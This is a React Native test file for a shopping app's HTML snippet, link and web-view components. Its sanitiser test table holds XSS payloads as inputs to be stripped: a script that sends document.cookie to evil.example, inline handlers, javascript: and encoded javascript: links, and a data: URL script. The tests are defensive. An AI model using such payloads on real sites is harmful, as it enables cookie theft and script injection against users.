import { act, fireEvent, render, screen } from '@testing-library/react-native';
import { StyleSheet } from 'react-native';

import { RecordingUrlLauncher } from '@velbani/core/platform/urlLauncher';

import { fakeKitServices } from '../appBars/testing/fakeKitServices';
import { setTapFailureHandler } from '../links/reportTapFailure';
import { UrlLauncher } from '../links/UrlLauncher';
import { textStyle } from '../theme/typography';
import { HtmlSnippetText } from './HtmlSnippetText';
import { HtmlText } from './HtmlText';
import { LinkedText } from './LinkedText';
import { SimpleHtmlScreen } from './SimpleHtmlScreen';

const body = textStyle('openSans', 13.5, 300, '#4A4A4A');
const flat = (style: unknown) => StyleSheet.flatten(style as never) as Record<string, unknown>;

/** The words of each tappable link: a link is a text whose parts are texts. */
function linkWords(): string[] {
  return screen
    .queryAllByRole('link')
    .map((link) =>
      (link.props.children as { props: { children: string } }[]).map((part) => part.props.children).join(''),
    );
}

let launcher: RecordingUrlLauncher;
beforeEach(() => {
  launcher = new RecordingUrlLauncher();
  UrlLauncher.setPort(launcher);
});

describe('HtmlSnippetText: what the parent sees', () => {
  // Each row: the snippet, the text on screen, and the links the parent can tap.
  it.each([
    [
      'a script tag',
      '<p>Hurry! Only 3 left<script>fetch("https://evil.example?c="+document.cookie)</script></p>',
      'Hurry! Only 3 left',
      [],
    ],
    ['an inline handler', '<p onclick="steal()">Tap <b onmouseover="steal()">here</b></p>', 'Tap here', []],
    ['a javascript: link', '<a href="javascript:alert(1)">Claim reward</a>', 'Claim reward', []],
    ['an encoded javascript: link', '<a href="&#x6A;avascript:alert(1)">Claim</a>', 'Claim', []],
    ['a data: link', '<a href="data:text/html,<script>alert(1)</script>">Open</a>', 'Open', []],
    [
      'an allowed link',
      'See <a href="https://velbani.com/terms">Terms of Sale</a>.',
      'See Terms of Sale.',
      ['Terms of Sale'],
    ],
    ['a link without a scheme', '<a href="www.velbani.com/faq">FAQ</a>', 'FAQ', ['FAQ']],
    ['bold and italic', '<b>Save</b> <i>today</i>', 'Save today', []],
    ['a list', '<ul><li>Scan</li><li>Earn</li></ul>', '•Scan•Earn', []],
    ['an ordered list', '<ol><li>Scan</li><li>Earn</li></ol>', '1.Scan2.Earn', []],
    ['blanks collapse as in a browser', '<p>  Only\n   %s\tleft  </p>', 'Only %s left', []],
  ])('%s', (_case, html, text, links) => {
    render(<HtmlSnippetText testID="snippet" html={html} textStyle={body} />);
    expect(screen.getByTestId('snippet')).toHaveTextContent(text);
    expect(linkWords()).toEqual(links);
  });

  it('bold and italic are drawn in the bold face and slanted', () => {
    render(<HtmlSnippetText html="<b>Bold</b><em>Slanted</em>" textStyle={body} />);
    expect(flat(screen.getByText('Bold').props.style)).toMatchObject({
      fontFamily: 'OpenSans_700Bold',
      fontSize: 13.5,
    });
    expect(flat(screen.getByText('Slanted').props.style)).toMatchObject({
      fontStyle: 'italic',
      fontFamily: 'OpenSans_300Light',
    });
  });

  it('class "a" gets the bold #125598 look; class "p" gets the text style and the margins', () => {
    render(
      <HtmlSnippetText
        testID="snippet"
        html={'<span class="a">Call us</span><div class="p">Body</div><p>Plain</p>'}
        textStyle={{ ...body, color: '#111111' }}
        paragraphMargin={{ top: 1, right: 2, bottom: 3, left: 4 }}
      />,
    );
    expect(flat(screen.getByText('Call us').props.style)).toMatchObject({
      color: '#125598',
      fontFamily: 'OpenSans_700Bold',
    });
    // The root holds the run with "Call us", then the two blocks.
    const [, classed, plain] = screen.getByTestId('snippet').children as unknown as { props: { style: unknown } }[];
    expect(flat(classed?.props.style)).toEqual({ marginTop: 1, marginRight: 2, marginBottom: 3, marginLeft: 4 });
    // A plain paragraph keeps the renderer's own 1em margins.
    expect(flat(plain?.props.style)).toMatchObject({ marginTop: 13.5, marginBottom: 13.5 });
  });

  it('a tapped link reaches the handler with its exact address', () => {
    const onTapUrl = jest.fn(() => true);
    render(<HtmlSnippetText html={'<a href="https://velbani.com/terms?lang=en#top">Terms</a>'} onTapUrl={onTapUrl} />);
    fireEvent.press(screen.getByRole('link'));
    expect(onTapUrl).toHaveBeenCalledWith('https://velbani.com/terms?lang=en#top');
    expect(launcher.launched).toEqual([]);
  });

  it('a link the handler leaves goes to the launcher over https', async () => {
    render(<HtmlSnippetText html={'<a href="velbani.com/faq">FAQ</a>'} onTapUrl={() => false} />);
    await act(async () => fireEvent.press(screen.getByRole('link')));
    expect(launcher.launched).toEqual([{ url: 'https://velbani.com/faq', mode: 'default' }]);
  });

  it('a link the platform cannot open reports "Could not launch " and the address, and the screen stays', async () => {
    const reported: unknown[] = [];
    const undo = setTapFailureHandler((error) => reported.push(error));
    launcher.setOpenable(() => false);
    render(<HtmlSnippetText testID="snippet" html={'<a href="https://velbani.com/x">X</a>'} />);
    await act(async () => fireEvent.press(screen.getByRole('link')));
    undo();
    expect(reported).toEqual([new Error('Could not launch https://velbani.com/x')]);
    expect(launcher.launched).toEqual([]);
    expect(screen.getByTestId('snippet')).toHaveTextContent('X');
  });
});

describe('HtmlText', () => {
  it('styles links and paragraphs by tag too, centring paragraphs', () => {
    render(
      <HtmlText
        html={'<p>Only <a href="https://velbani.com/p/1">2</a> left</p>'}
        textStyle={{ ...body, color: '#4A4A4A' }}
        linkStyle={{ fontWeight: '700' }}
      />,
    );
    expect(flat(screen.getByText('Only 2 left').props.style)).toMatchObject({ textAlign: 'center', color: '#4a4a4a' });
    expect(flat(screen.getByText('2').props.style)).toMatchObject({ fontFamily: 'OpenSans_700Bold' });
  });
});

describe('LinkedText', () => {
  it('taps report the word; each word links its first occurrence only', () => {
    const onLinkTap = jest.fn();
    render(
      <LinkedText
        testID="linked"
        text="Read the Terms of Use and the Privacy Policy. Terms of Use apply."
        linkWords={['Privacy Policy', 'Terms of Use']}
        onLinkTap={onLinkTap}
        boldLinks
        linkColour="#00257A"
      />,
    );
    const links = screen.getAllByRole('link');
    expect(links.map((l) => l.props.children)).toEqual(['Terms of Use', 'Privacy Policy']);
    expect(flat(links[0]?.props.style)).toMatchObject({
      fontFamily: 'OpenSans_700Bold',
      color: '#00257A',
      textDecorationLine: 'underline',
    });
    fireEvent.press(links[1]!);
    expect(onLinkTap).toHaveBeenCalledWith('Privacy Policy');
    expect(screen.getByTestId('linked')).toHaveTextContent(
      'Read the Terms of Use and the Privacy Policy. Terms of Use apply.',
    );
  });

  it('with a trailing text nothing is a link', () => {
    render(
      <LinkedText testID="linked" text="By signing up you agree " trailingText="to our terms" linkWords={['terms']} />,
    );
    expect(screen.queryAllByRole('link')).toEqual([]);
    expect(screen.getByTestId('linked')).toHaveTextContent('By signing up you agree to our terms');
  });

  it('keeps a sentence and the trailing text apart by one space', () => {
    render(<LinkedText testID="linked" text="Take part in the Velbani shop." trailingText="Scan your receipts" />);
    expect(screen.getByTestId('linked')).toHaveTextContent('Take part in the Velbani shop. Scan your receipts');
  });
});

describe('SimpleHtmlScreen', () => {
  it.each([
    ['velbani.com/sms-terms', 'https://velbani.com/sms-terms'],
    ['http://velbani.com/sms-terms', 'http://velbani.com/sms-terms'],
  ])('a tapped %s opens the web view on %s', (href, url) => {
    const kit = fakeKitServices();
    render(kit.wrap(<SimpleHtmlScreen title="Terms" html={`<p><a href="${href}">SMS terms</a></p>`} showBack />));
    expect(screen.getByRole('header')).toHaveTextContent('Terms');
    fireEvent.press(screen.getByRole('link'));
    expect(kit.navigator.calls).toEqual([
      { call: 'pushNamedOnRootNavigator', route: '/common_webview_screen', args: { title: '', url } },
    ]);
    expect(launcher.launched).toEqual([]);
  });
});
